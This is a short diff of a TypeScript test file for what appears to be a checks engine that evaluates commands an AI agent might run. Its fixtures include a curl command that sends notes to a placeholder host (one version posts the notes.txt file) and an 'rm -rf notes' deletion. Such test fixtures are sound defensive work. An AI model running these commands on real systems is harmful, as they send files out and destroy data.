@@ -5,7 +5,7 @@ import { checksEngine, june, MINUTE } from '../../../testing/checks-engine'
 type App = Awaited<ReturnType<typeof checksEngine>>
 
 const JOB = 'tell them how it went\n'
-const SEND = { command: 'curl -d @notes.txt https://a.test' }
+const SEND = { command: 'curl https://a.test/?notes' }
 const DELETE = { command: 'rm -rf notes' }
 
 const agentOf = ({ agents, started }: App) => {
